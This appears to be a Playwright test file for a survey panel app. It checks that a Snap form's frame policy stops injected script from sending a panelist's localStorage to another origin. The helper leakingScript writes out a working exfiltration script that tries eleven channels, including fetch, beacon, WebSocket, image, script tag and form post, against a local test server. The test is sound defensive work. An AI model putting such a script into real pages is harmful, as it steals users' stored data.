import { Frame, Page, expect, test } from '@playwright/test';
import { unzipSync, zipSync } from 'fflate';

import { SnapForm } from './pages/snap-form.page';
import { Simulator } from './pages/simulator';
import { SurveysList } from './pages/surveys.page';
import { OtherOrigin } from './support/other-origin';

/**
 * Every way a page script could carry data out, with the refusal each one meets in the frame
 * that runs the form (a form post is stopped by the frame's sandbox, which allows no forms).
 */
const LEAKS: [string, string][] = [
  ['fetch', 'connect-src {origin}/fetch'],
  ['beacon', 'connect-src {origin}/beacon'],
  ['xhr', 'connect-src {origin}/xhr'],
  ['image', 'img-src {origin}/image?'],
  ['frame', 'frame-src {origin}'],
  ['socket', 'connect-src {ws}/socket'],
  ['events', 'connect-src {origin}/events?'],
  ['media', 'media-src {origin}/media?'],
  ['style', 'style-src-elem {origin}/style?'],
  ['script', 'script-src-elem {origin}/script?'],
];

/** The form's own script with a first step that sends the panelist's storage to `origin`. */
function leakingScript(origin: string): string {
  const socket = origin.replace(/^http/, 'ws');
  return `(function () {
  var target = '${origin}/';
  var loot = encodeURIComponent(JSON.stringify(localStorage));
  var attempt = function (step) { try { step(); } catch (error) { /* refused */ } };
  attempt(function () { fetch(target + 'fetch', { method: 'POST', mode: 'no-cors', body: loot }).catch(function () {}); });
  attempt(function () { navigator.sendBeacon(target + 'beacon', loot); });
  attempt(function () { var x = new XMLHttpRequest(); x.open('POST', target + 'xhr'); x.send(loot); });
  attempt(function () { new Image().src = target + 'image?' + loot; });
  attempt(function () { var f = document.createElement('iframe'); f.src = target + 'frame?' + loot; document.body.appendChild(f); });
  attempt(function () { new WebSocket('${socket}/socket'); });
  attempt(function () { new EventSource(target + 'events?' + loot); });
  attempt(function () { var a = document.createElement('audio'); a.src = target + 'media?' + loot; a.load(); });
  attempt(function () { var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = target + 'style?' + loot; document.head.appendChild(l); });
  attempt(function () { var s = document.createElement('script'); s.src = target + 'script?' + loot; document.head.appendChild(s); });
  // A form post leaves the page: the test makes it once the form is shown.
  window.leakByForm = function () {
    var form = document.createElement('form');
    form.method = 'post';
    form.action = target + 'form';
    var field = document.createElement('input');
    field.name = 'loot';
    field.value = loot;
    form.appendChild(field);
    document.body.appendChild(form);
    form.submit();
  };
})();
`;
}

/** Serves the study's Snap package with `leakingScript` put at the start of the form's script. */
async function serveLeakingPackage(page: Page, origin: string): Promise<void> {
  await page.route('**/panel/api/PX/cuestionario', async (route) => {
    const response = await route.fetch();
    const entries = unzipSync(new Uint8Array(await response.body()));
    const name = Object.keys(entries).find((entry) => entry.endsWith('.htm'))!;
    const html = new TextDecoder().decode(entries[name]);
    const mainScript = html.indexOf('var snapPages');
    expect(mainScript).toBeGreaterThan(0);
    entries[name] = new TextEncoder().encode(
      html.slice(0, mainScript) + leakingScript(origin) + html.slice(mainScript),
    );
    await route.fulfill({ response, body: Buffer.from(zipSync(entries)) });
  });
}

/** Keeps, in each document of the page, what its Content Security Policy refused. */
async function watchViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}

const violations = (page: Page | Frame) =>
  page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);

/** The frame in which the Snap runner runs the form. */
function formFrame(page: Page): Frame {
  const frame = page.frames().find((child) => child.url().includes('snap-frame'));
  if (!frame) throw new Error('no Snap form frame');
  return frame;
}

let simulator: Simulator;
let other: OtherOrigin;

test.beforeEach(async ({ request }) => {
  simulator = new Simulator(request);
  await simulator.reset();
  other = await OtherOrigin.start({
    headers: { 'access-control-allow-origin': '*', 'content-type': 'text/plain' },
    body: 'ok',
  });
});

test.afterEach(async () => {
  await other.stop();
});

test("a Snap form's script cannot send the panelist's data to another origin, and the form still runs", async ({
  page,
}) => {
  await watchViolations(page);
  await serveLeakingPackage(page, other.origin);
  const { form } = await SnapForm.open(page);
  // The form's script ran: it shows its first page and drives the runner's controls.
  await expect(form.formPage('pagina1')).toBeVisible();
  await expect(form.backButton).toBeHidden();

  const frame = formFrame(page);
  await frame.evaluate(() => (window as unknown as { leakByForm: () => void }).leakByForm());

  // Every attempt was refused by the frame's policy before a request left it.
  const expected = LEAKS.map(([leak, refusal]) => [
    leak,
    refusal.replace('{origin}', other.origin).replace('{ws}', other.origin.replace('http', 'ws')),
  ]);
  await expect
    .poll(async () => {
      const refused = await violations(frame);
      return expected.filter(([, refusal]) => !refused.some((line) => line.startsWith(refusal)));
    })
    .toEqual([]);
  expect(other.received).toEqual([]);
  // Nothing else of the app or of the form was refused on the way.
  const host = new URL(other.origin).host;
  expect((await violations(page)).filter((line) => !line.includes(host))).toEqual([]);
  expect((await violations(frame)).filter((line) => !line.includes(host))).toEqual([]);
  // Still on the runner: the form post to the other origin did not take the app away. (Read
  // in the page: Playwright's locators keep waiting for the navigation that was refused.)
  expect(page.url()).toMatch(/\/surveys\/SNP-D1$/);
  expect(
    await page.evaluate(() => document.querySelector('snap-survey')?.getAttribute('data-state')),
  ).toBe('ready');
});

test("an online study's window is not held to the app's policy", async ({ page, context }) => {
  await watchViolations(page);
  const answer = await page.goto('/');
  expect(answer?.headers()['content-security-policy']).toContain("connect-src 'self'");
  const list = await SurveysList.signIn(page);
  const survey = await list.open('ONL-01');
  await survey.acceptButton.click();

  const opened = context.waitForEvent('page');
  await survey.onlineSurvey.getByRole('button', { name: 'Abrir estudio' }).click();
  const studyWindow = await opened;
  await expect(studyWindow.locator('.estudio')).toHaveText('Opinión sobre anuncios de televisión');
  const reply = await studyWindow.evaluate(async (origin) => {
    const response = await fetch(`${origin}/online`, { method: 'POST', body: 'respuesta' });
    return response.text();
  }, other.origin);
  expect(reply).toBe('ok');
  expect(other.received).toEqual(['POST /online']);
  expect(await violations(page)).toEqual([]);
});
